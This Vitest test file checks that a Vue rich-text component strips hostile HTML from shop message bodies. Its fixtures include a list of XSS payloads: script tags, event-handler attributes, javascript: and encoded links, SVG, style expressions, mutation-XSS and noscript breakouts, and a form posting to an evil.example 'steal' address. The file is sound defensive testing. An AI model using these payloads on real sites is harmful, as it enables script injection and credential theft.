// @vitest-environment jsdom
// The sanitiser is tested in jsdom: happy-dom does not parse HTML the way browsers do, so a pass there proves nothing.
import { mount } from '@vue/test-utils'
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import KitRichText from './KitRichText.vue'

/**
 * The payloads below try to call this mock, so a single call means that markup got to run
 * something. It is shared by the whole file and therefore reset before each test.
 */
const pwned = vi.fn()
beforeEach(() => {
  pwned.mockReset()
  // An inline handler looks names up on its document before the global scope, in jsdom as in browsers.
  ;(document as unknown as { pwned: () => void }).pwned = pwned
})
// Renders are attached to the body, so emptying it keeps one test's markup out of the next.
afterEach(() => { document.body.innerHTML = '' })

/**
 * Covers the handlers the fixtures place on ordinary elements, such as onclick, onfocus, onerror
 * and ontoggle. One for another event, such as onbegin, is covered by the attribute check instead.
 */
const EVENTS = ['click', 'dblclick', 'mouseover', 'mouseenter', 'focus', 'focusin', 'load', 'error', 'animationstart', 'toggle', 'submit']

/** Fires every event that a handler could hang on, at every element, as taps, loads and failures would. */
function poke(root: Element): void {
  // `querySelectorAll` leaves out the element it is called on, so the root is added by hand.
  for (const el of [root, ...root.querySelectorAll('*')]) {
    for (const type of EVENTS) el.dispatchEvent(new Event(type, { bubbles: true }))
  }
}

function render(html: string) {
  const wrapper = mount(KitRichText, { props: { html }, attachTo: document.body })
  return { wrapper, el: wrapper.element as HTMLElement }
}

/**
 * Elements that may not be in the output whatever their attributes, joined into one selector so
 * that a single query finds them. Links and pictures are not listed, because they may stay once
 * their attributes are stripped.
 */
const FORBIDDEN = 'script, style, iframe, frame, svg, math, form, input, button, textarea, select, object, embed, meta, base, link, template, video, audio, noscript'

describe('KitRichText with hostile HTML', () => {
  // The control for the cases below: without it, a mock that was never called could just mean that
  // the trap does not work. Here the raw onclick stays in place, and the click from `poke` must
  // reach the mock.
  it('has a trap that does catch a handler when one is left in the page', () => {
    const raw = document.createElement('div')
    raw.innerHTML = '<b onclick="pwned()">x</b>'
    document.body.appendChild(raw)
    poke(raw)
    expect(pwned).toHaveBeenCalled()
  })

  // Each row gives a name, the markup and the texts that must survive. A forbidden element can
  // still hold text worth keeping: the button in the form case has to go, yet its label must
  // remain.
  it.each<[string, string, string[]]>([
    ['a script tag', '<p>新品上架<script>pwned()</script>欢迎选购</p>', ['新品上架', '欢迎选购']],
    ['a script in upper case with a source', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><p>到店自提</p>', ['到店自提']],
    ['a picture that fails with onerror', '<p>到货通知</p><img src="x" onerror="pwned()">', ['到货通知']],
    ['handlers on text', '<div onclick="pwned()" onmouseover="pwned()" onfocus="pwned()" tabindex="0">点击领取</div>', ['点击领取']],
    ['a body with onload', '<body onload="pwned()"><p>会员日</p></body>', ['会员日']],
    ['details that open themselves', '<details open ontoggle="pwned()"><summary>展开</summary>说明</details>', ['展开', '说明']],
    ['a javascript: link', '<a href="javascript:pwned()">查看详情</a>', ['查看详情']],
    ['an entity-encoded javascript: link', '<a href="jav&#x61;script&colon;pwned()">查看活动</a>', ['查看活动']],
    ['an iframe', '<p>直播预告</p><iframe src="javascript:pwned()" onload="pwned()"></iframe><iframe srcdoc="<script>parent.pwned()</script>"></iframe>', ['直播预告']],
    ['an SVG payload', '<p>图文</p><svg onload="pwned()"><script>pwned()</script><a xlink:href="javascript:pwned()"><text>点</text></a><animate onbegin="pwned()" attributeName="x"/></svg>', ['图文']],
    ['an SVG picture as a data: address', '<p>海报</p><img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9cHduZWQoKT48L3N2Zz4=">', ['海报']],
    ['a style tag and a style expression', '<style>p{background:url("javascript:pwned()")}</style><p style="width:expression(pwned());color:#b4282d">限时折扣</p>', ['限时折扣']],
    ['a style that covers the screen', '<p style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/x.png)">覆盖层</p>', ['覆盖层']],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:pwned()"><p>即将跳转</p>', ['即将跳转']],
    ['a form with actions', '<form action="https://evil.example/steal" method="post"><p>填写信息</p><input name="pwd" onfocus="pwned()" autofocus><button formaction="javascript:pwned()">提交</button></form>', ['填写信息', '提交']],
    ['object and embed', '<object data="javascript:pwned()"></object><embed src="javascript:pwned()"><p>附件说明</p>', ['附件说明']],
    ['base and stylesheet links', '<base href="javascript:pwned()//"><link rel="stylesheet" href="https://evil.example/x.css"><p>样式</p>', ['样式']],
    ['a template with a payload', '<template><img src="x" onerror="pwned()"></template><p>模板</p>', ['模板']],
    ['media with onerror', '<video src="x" onerror="pwned()"></video><audio src="x" onerror="pwned()"></audio><p>视频介绍</p>', ['视频介绍']],
    ['markup that mutates when parsed again', '<math><mtext><table><mglyph><style><img src=x onerror=pwned()></style></mglyph></table></mtext></math><p>正文</p>', ['正文']],
    ['a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=pwned()>"></noscript><p>安全</p>', ['安全']],
  ])('should run nothing and keep the text of %s', (_name, html, texts) => {
    const { el } = render(html)
    poke(el)
    expect(pwned).not.toHaveBeenCalled()
    expect(el.querySelectorAll(FORBIDDEN)).toHaveLength(0)
    for (const node of el.querySelectorAll('*')) {
      const attrs = [...node.attributes]
      // A handler that no fired event sets off would leave the mock untouched, so the attributes
      // are checked as well, in upper or lower case.
      expect(attrs.filter((a) => /^on/i.test(a.name)).map((a) => a.name)).toEqual([])
      // No link may keep an address, not even a plain one, so the encoded spellings of a scheme
      // need no matching of their own.
      expect(node.hasAttribute('href')).toBe(false)
      // A missing src counts as empty and passes. The pattern allows for leading blanks and
      // capitals because browsers ignore both when they read a scheme.
      expect(node.getAttribute('src') ?? '').not.toMatch(/^\s*(javascript|data|vbscript):/i)
      // These words may not occur anywhere in a style, so a fixed position, a stacking order or a
      // fetched background has to go, while a colour may stay.
      expect(node.getAttribute('style') ?? '').not.toMatch(/url|expression|position|z-index/i)
    }
    for (const text of texts) expect(el.textContent).toContain(text)
  })
})

describe('KitRichText with a message body', () => {
  // An ordinary message with something to keep and something to drop: plain styles, bold text, a
  // picture and a table cell stay, while the link's address and target and the picture's srcset
  // go.
  const BODY = '<h3 style="text-align:center;color:#b4282d">秋季新品</h3>'
    + '<p>实木餐桌 <strong>限时 8 折</strong>，<a href="https://shop.example/goods/12" target="_blank">点此查看</a></p>'
    + '<img src="/demo-img/750x400/餐桌.svg" alt="餐桌" width="750" srcset="x.png 2x">'
    + '<table><tr><th>尺寸</th><td>1.4 米</td></tr></table>'

  it('should keep the layout, the text and lazy pictures, and drop the link\'s address', () => {
    const { el } = render(BODY)
    // The style comes back rewritten, with a space after each colon and semicolon, so the text
    // differs from the input although both declarations were kept.
    expect(el.querySelector('h3')?.getAttribute('style')).toBe('text-align: center; color: #b4282d')
    expect(el.querySelector('strong')?.textContent).toBe('限时 8 折')
    const img = el.querySelector('img')!
    // The body has no loading attribute, so 'lazy' must have been added by the component.
    expect([img.getAttribute('src'), img.getAttribute('loading'), img.hasAttribute('srcset')]).toEqual(['/demo-img/750x400/餐桌.svg', 'lazy', false])
    expect(el.querySelector('td')?.textContent).toBe('1.4 米')
    const link = el.querySelector('a')!
    expect([link.textContent, link.hasAttribute('href'), link.hasAttribute('target')]).toEqual(['点此查看', false, false])
    const before = location.href
    link.click()
    img.click()
    expect(location.href).toBe(before)
  })

  it('should follow a changed body and draw nothing for none', async () => {
    const { wrapper, el } = render('<p>一</p>')
    await wrapper.setProps({ html: '<p>二</p>' })
    expect(el.textContent).toBe('二')
    // Without a body the element must end up empty, neither keeping the old text nor printing
    // "undefined".
    await wrapper.setProps({ html: undefined })
    expect(el.textContent).toBe('')
  })
})
